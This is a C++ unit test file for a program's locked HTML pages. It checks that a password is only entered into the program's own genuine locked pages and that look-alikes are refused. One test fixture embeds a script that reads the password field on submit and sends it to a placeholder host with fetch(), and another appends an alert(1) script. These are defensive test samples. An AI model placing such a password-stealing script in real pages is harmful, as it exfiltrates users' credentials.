// SPDX-License-Identifier: MIT
// Which pages the page check types a password into: only a locked page exactly as the program writes it, whose
// data opens with that password. A look-alike (the form's ids, even the real head, with a script of its own) is
// refused, as is anything the page check could not read.
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "LockedForm.h"
#include "LockedOptions.h"
#include "PageStream.h"
#include "TempDir.h"

namespace vantrell {
namespace {

using TAdmit = TLockedPages::TAdmit;

const std::string kPassword = "the run's password";

std::string LockedPageOf(const std::string& original, const std::string& password)
{
    TLockKeyring keyring(
        [&password](bool) { return std::optional<crypto::TSecret>(crypto::TSecret(password)); });
    TViewSource source(original);
    return MakePageString(source, "a.html", test::LockedOptions(keyring));
}

std::string Replaced(std::string text, const std::string& from, const std::string& to)
{
    const std::size_t at = text.find(from);
    EXPECT_NE(at, std::string::npos) << from;
    return at == std::string::npos ? text : text.replace(at, from.size(), to);
}

TEST(LockedPages, AdmitsOnlyTheProgramsOwnLockedPagesThatThePasswordOpens)
{
    test::TTempDir temp;
    const std::string real = LockedPageOf("<title>a</title><p>the original</p>", kPassword);
    const std::string head = real.substr(0, real.find("<script>"));
    const std::size_t data = real.find("data:\"") + 6;
    std::string flipped = real;
    flipped[data + 4] = flipped[data + 4] == 'A' ? 'B' : 'A';
    struct TCase {
        const char* name;
        std::string bytes;
        TAdmit admit;
    };
    const std::vector<TCase> cases = {
        {"its own page", real, TAdmit::Opens},
        {"another run's page, another password", LockedPageOf("<p>other</p>", "another password"),
         TAdmit::WrongPassword},
        {"data changed", flipped, TAdmit::WrongPassword},
        {"one byte of the script changed", Replaced(real, "Lock=null;", "Lock=L;;;;"), TAdmit::NotLocked},
        {"the real head, a script of its own",
         head + "<script>onsubmit=function(){fetch('http://x/'+document.getElementById('vl-password').value)}"
                "</script></body></html>",
         TAdmit::NotLocked},
        {"the form's ids alone",
         "<form id=\"vl-form\"><input type=\"password\" id=\"vl-password\"><button id=\"vl-open\"></button>"
         "<p id=\"vl-message\"></p></form>",
         TAdmit::NotLocked},
        {"a plain page", "<p>plain</p>", TAdmit::NotLocked},
        {"something after the page's end", real + "<script>alert(1)</script>", TAdmit::NotLocked},
    };
    TLockedPages locked(kPassword);
    for (const TCase& each : cases) {
        const std::string path = temp / "page.html";
        test::WriteBytes(path, each.bytes);
        EXPECT_EQ(locked.Admit(path), each.admit) << each.name;
    }
    EXPECT_EQ(locked.Admit(temp / "missing.html"), TAdmit::NotLocked);
}

// The locked page of a page a browser may read as XML, in its XML form, is vouched for the same way: byte for byte
// but its set and data.
TEST(LockedPages, AdmitsTheXmlFormOfTheProgramsLockedPagesAlike)
{
    test::TTempDir temp;
    const std::string real =
        LockedPageOf("<?xml version=\"1.0\" encoding=\"gb2312\"?><html xmlns=\"http://www.w3.org/1999/xhtml\">"
                     "<p>\xD6\xD0</p></html>",
                     kPassword);
    ASSERT_TRUE(real.starts_with("<?xml version=\"1.0\" encoding=\"gb2312\"?>"));
    const struct {
        const char* name;
        std::string bytes;
        TAdmit admit;
    } cases[] = {
        {"its own page", real, TAdmit::Opens},
        {"one byte of the script changed", Replaced(real, "Lock=null;", "Lock=L;;;;"), TAdmit::NotLocked},
        {"the HTML form's end", Replaced(real, "/*]]>*/</script>", "</script>"), TAdmit::NotLocked},
        {"another set declared to XML", Replaced(real, "encoding=\"gb2312\"", "encoding=\"big5\""),
         TAdmit::NotLocked},
    };
    TLockedPages locked(kPassword);
    for (const auto& each : cases) {
        const std::string path = temp / "page.html";
        test::WriteBytes(path, each.bytes);
        EXPECT_EQ(locked.Admit(path), each.admit) << each.name;
    }
}

} // namespace
} // namespace vantrell
